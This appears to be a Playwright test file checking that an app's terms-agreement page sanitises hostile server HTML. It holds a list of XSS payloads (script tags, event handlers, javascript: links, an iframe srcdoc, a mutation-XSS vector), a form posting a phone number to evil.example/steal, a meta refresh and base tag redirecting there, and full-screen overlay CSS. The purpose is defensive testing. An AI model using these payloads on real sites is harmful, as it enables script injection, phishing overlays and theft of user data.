import type { Page } from '@playwright/test';
import { expect, pageLocator, test } from '../support';

const AGREEMENT = '/pages/index/agreement';
const FOREIGN = 'https://evil.example';

/** Server HTML that tries to run, leave the app, post a form or cover the screen; `tap` is a text to tap. */
const HOSTILE_HTML: { name: string; html: string; tap?: string }[] = [
  {
    name: 'a form that posts the member to another site',
    html: `<form action="${FOREIGN}/steal" method="post"><input name="phone" value="138"><button type="submit">领取</button></form>`,
    tap: '领取',
  },
  {
    name: 'a form-less submit button and text box',
    html: `<p>备注<textarea name="t">写</textarea><button formaction="${FOREIGN}/b">发送</button></p>`,
    tap: '发送',
  },
  {
    name: 'a fixed block over the whole screen, bar included',
    html: '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;height:100vh">请点击这里继续</div>',
    tap: '请点击这里继续',
  },
  {
    name: 'a style sheet that fixes everything',
    html: '<style>*{position:fixed!important;z-index:99999!important}</style><p>覆盖</p>',
  },
  { name: 'an app class', html: '<p class="rt-native-bar tz-bottom-container">冒充</p>' },
  { name: 'a script', html: '<script>window.__ran = 1</script>' },
  { name: 'a picture that fails on purpose', html: '<img src="x" onerror="window.__ran = 2">' },
  { name: 'an svg that runs on load', html: '<svg onload="window.__ran = 3"><circle r="4"/></svg>' },
  { name: 'a script link', html: '<a href="javascript:window.__ran = 4">打开</a>', tap: '打开' },
  { name: 'a framed document', html: '<iframe srcdoc="<script>parent.__ran = 5</script>"></iframe>' },
  {
    name: 'an embedded object',
    html: `<object data="javascript:window.__ran = 6"></object><embed src="${FOREIGN}/x.swf">`,
  },
  { name: 'a refresh to another site', html: `<meta http-equiv="refresh" content="0;url=${FOREIGN}/">` },
  { name: 'a base address', html: `<base href="${FOREIGN}/"><a href="terms">条款</a>`, tap: '条款' },
  {
    name: 'a toggle handler',
    html: '<details open ontoggle="window.__ran = 7"><summary>展开</summary></details>',
  },
  {
    name: 'markup that changes meaning when parsed again',
    html: '<math><mtext><table><mglyph><style><img src=x onerror="window.__ran = 8"></style></mglyph></table></mtext></math>',
  },
  {
    name: 'a link to another site',
    html: `<a href="${FOREIGN}/login" target="_top">重新登录</a>`,
    tap: '重新登录',
  },
];

const ACTIVE =
  'script, iframe, object, embed, form, input, button, select, textarea, style, meta, base, link, [class], [onerror], [onload], [ontoggle], [onclick]';

async function openAgreementWith(page: Page, html: string) {
  await page.route('**/api/v2/agreement**', (route) =>
    route.fulfill({ json: { content: `<h3>服务条款</h3><div>${html}</div><p>末条</p>` } }),
  );
  await page.goto('/#/pages/index/agreement?type=terms&title=%E6%9C%8D%E5%8A%A1%E6%9D%A1%E6%AC%BE');
  const agreement = pageLocator(page, AGREEMENT);
  await expect(agreement.getByText('末条')).toBeVisible();
  return agreement;
}

test.describe('hostile server HTML', () => {
  // The server text names a picture that fails on purpose, to see that its handler never runs.
  test.use({ checkPictures: false });
  for (const { name, html, tap } of HOSTILE_HTML) {
    test(`${name}: nothing active is left and the app stays`, async ({ page }) => {
      const foreign: string[] = [];
      page.on('request', (request) => {
        if (request.url().startsWith(FOREIGN)) foreign.push(request.url());
      });
      const agreement = await openAgreementWith(page, html);
      const address = page.url();
      if (tap) await agreement.getByText(tap).last().click();
      await page.waitForTimeout(100);

      expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined();
      await expect(agreement.getByTestId('agreement').locator(ACTIVE)).toHaveCount(0);
      const placed = await agreement.evaluate((root) =>
        Array.from(root.querySelectorAll('[data-testid="agreement"] *'))
          .map((element) => getComputedStyle(element).position)
          .filter((position) => position !== 'static'),
      );
      expect(placed).toEqual([]);
      // The bar is still on top where it was drawn, and the member is still in the app.
      const bar = agreement.locator('.tz-navigation-bar');
      const box = (await bar.boundingBox())!;
      const onTop = await page.evaluate(
        ([x, y]) => Boolean(document.elementFromPoint(x, y)?.closest('.tz-navigation-bar')),
        [box.x + box.width / 2, box.y + box.height / 2],
      );
      expect(onTop).toBe(true);
      expect(page.url()).toBe(address);
      expect(foreign).toEqual([]);
    });
  }

  test('ordinary rich text keeps its look: alignment, colour, sizes', async ({ page }) => {
    const agreement = await openAgreementWith(
      page,
      '<p style="text-align:center;color:rgb(200, 0, 0);font-size:20px">居中红字</p>',
    );
    const look = await agreement
      .getByText('居中红字')
      .evaluate((p) => [
        getComputedStyle(p).textAlign,
        getComputedStyle(p).color,
        getComputedStyle(p).fontSize,
      ]);
    expect(look).toEqual(['center', 'rgb(200, 0, 0)', '20px']);
  });
});
